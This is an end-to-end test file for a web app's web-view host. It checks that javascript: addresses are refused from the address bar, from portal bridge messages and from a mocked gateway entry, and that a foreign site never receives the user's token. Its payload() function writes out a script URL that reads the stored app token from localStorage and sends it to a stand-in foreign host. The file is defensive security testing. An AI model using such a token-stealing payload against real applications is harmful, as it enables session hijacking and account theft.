// Addresses that must never load in a web view: a script address reaching the web page host by any
// way in runs nothing, and the token never reaches a foreign site.
import { expect, test, type Frame, type Page } from './support/test'
import { openApp, portalUrl, signInByApi, stackRoutes, topPage, uniquePhone } from './support/app'
import { startForeignSite, type ForeignSite } from './support/foreign'
import { API_CODES } from '../src/api/apiCodes'

const REFUSED = '链接地址不安全，已阻止打开'

/**
 * Started anew before each test and closed after it, so the requests in `received` belong to the
 * running test. `payload()` reads its url, so it may be called only once the hook has run.
 */
let foreign: ForeignSite

test.beforeEach(async () => {
  foreign = await startForeignSite()
})

test.afterEach(async () => {
  await foreign.close()
})

/** A script address that marks the app window and sends the stored token to the foreign site. */
function payload(): string {
  // Running it would leave two separate traces: a mark on the top window, which needs no network,
  // and a request with the token in its query. It goes through `top` because the script would run
  // inside a frame, while the checks read the app window.
  return `javascript:top.__pwned=1;fetch('${foreign.url}steal?t='+encodeURIComponent(top.localStorage.getItem('talvora:appToken')))`
}

/** Opens the app signed in, with every policy violation recorded. */
async function openSignedIn(page: Page, route?: string): Promise<{ token: string; violations: string[] }> {
  // The array is returned while the listener goes on filling it, so tests read it last. The
  // listener is attached before the app opens, so violations during start-up are recorded too.
  const violations: string[] = []
  page.on('console', (message) => {
    if (/Content Security Policy/.test(message.text())) violations.push(message.text())
  })
  const token = await signInByApi(uniquePhone())
  await openApp(page, { token, route })
  return { token, violations }
}

/** Posts a bridge action from the portal tab in front, as a portal page would. */
async function postFromPortal(page: Page, action: string, data: Record<string, unknown>): Promise<void> {
  const selector = `.portal-view iframe[data-view-id="${portalUrl()}"]`
  await expect(page.locator(selector)).toBeVisible()
  const frame = (await page.locator(selector).elementHandle().then((el) => el?.contentFrame())) as Frame
  await frame.waitForLoadState()
  // Evaluated inside the frame, so `parent` is the window that embeds it and the message carries
  // the portal page's own source and origin.
  await frame.evaluate(([a, d]) => parent.postMessage({ kind: 'postMessage', data: { action: a, data: d } }, '*'), [action, data] as const)
}

/**
 * The refusal toast is awaited first, as the sign that the address has been handled. An absence
 * cannot be polled for, so the fixed pause gives a late script or request time to show before the
 * mark, the received requests and the frames are checked.
 */
async function expectNothingRan(page: Page, token: string): Promise<void> {
  await expect(page.locator('.app-toast')).toHaveText(REFUSED)
  await page.waitForTimeout(500)
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
  // The next line covers this case too, but checking the token first makes a leak show as such in
  // the failure.
  expect(foreign.received.filter((line) => line.includes(token))).toEqual([])
  expect(foreign.received).toEqual([])
  expect(await page.locator('iframe[src^="javascript:" i]').count()).toBe(0)
}

test.describe('a script address', () => {
  test('in the address bar opens a web page host that loads nothing and says why', async ({ page }) => {
    // Encoding keeps the quotes, `?`, `=` and `+` of the script inside the one `url` parameter.
    const { token, violations } = await openSignedIn(page, `/pages/webview/web?url=${encodeURIComponent(payload())}`)
    await expectNothingRan(page, token)
    await expect(page.locator('.shop-nav-bar__back')).toBeVisible()
    expect(await page.locator('.in-page-view iframe').count()).toBe(0)
    await page.screenshot({ path: 'test-results/screens/refused-address.png' })
    // A violation would mean the browser's policy had to stop the script. An empty list shows that
    // the app turned the address down before that.
    expect(violations).toEqual([])
  })

  test('from a portal page\'s "otherWebView" opens no page', async ({ page }) => {
    const { token, violations } = await openSignedIn(page)
    await postFromPortal(page, 'otherWebView', { url: payload() })
    await expectNothingRan(page, token)
    expect(await stackRoutes(page)).toEqual(['pages/webview/index'])
    expect(violations).toEqual([])
  })

  test('from a portal page\'s "goAppPage" into the web page host opens no page', async ({ page }) => {
    const { token, violations } = await openSignedIn(page)
    // Only the inner address is encoded, so `showNav=true` stays a parameter of the host page.
    await postFromPortal(page, 'goAppPage', { url: `/pages/webview/web?url=${encodeURIComponent(payload())}&showNav=true` })
    await expectNothingRan(page, token)
    expect(await stackRoutes(page)).toEqual(['pages/webview/index'])
    expect(violations).toEqual([])
  })
})

test('a script address in an OUT function entry opens no page when the entry is tapped', async ({ page }) => {
  await page.route('**/vrk/gateway', async (route) => {
    const body = route.request().postDataJSON() as { apiCode?: string; funcRegion?: string } | null
    // Other gateway calls pass through untouched. For the GIFTBAG group the real answer is fetched
    // and only its first entry changed, so the remaining fields stay as the backend sends them.
    if (body?.apiCode !== API_CODES.GET_MY_FUNGROUP || body.funcRegion !== 'GIFTBAG') return route.continue()
    const response = await route.fetch()
    const answer = (await response.json()) as { data: Array<Record<string, unknown>> }
    answer.data[0] = { ...answer.data[0], funcType: 'OUT', linkTypeValue: payload() }
    await route.fulfill({ response, json: answer })
  })
  const { token, violations } = await openSignedIn(page, '/pages/tabbar/shop')
  await topPage(page).locator('.function-grid').getByText('零食礼包').click()
  await expectNothingRan(page, token)
  expect(await stackRoutes(page)).toEqual(['pages/tabbar/shop'])
  expect(violations).toEqual([])
})

test('a foreign site opened by "otherWebView" loads but never learns the token', async ({ page }) => {
  const { token } = await openSignedIn(page)
  await postFromPortal(page, 'otherWebView', { url: `${foreign.url}landing` })
  await expect.poll(() => stackRoutes(page)).toEqual(['pages/webview/index', 'pages/webview/web'])
  await expect.poll(() => foreign.received.some((line) => line.includes('/report'))).toBe(true)
  await page.waitForTimeout(500)
  expect(foreign.received.filter((line) => line.includes(token))).toEqual([])
  // The landing page tried the storage itself and reported the outcome, so this shows that its
  // script ran and was still kept out.
  expect(foreign.received).toContain('POST /report {"storage":"blocked"}')
})
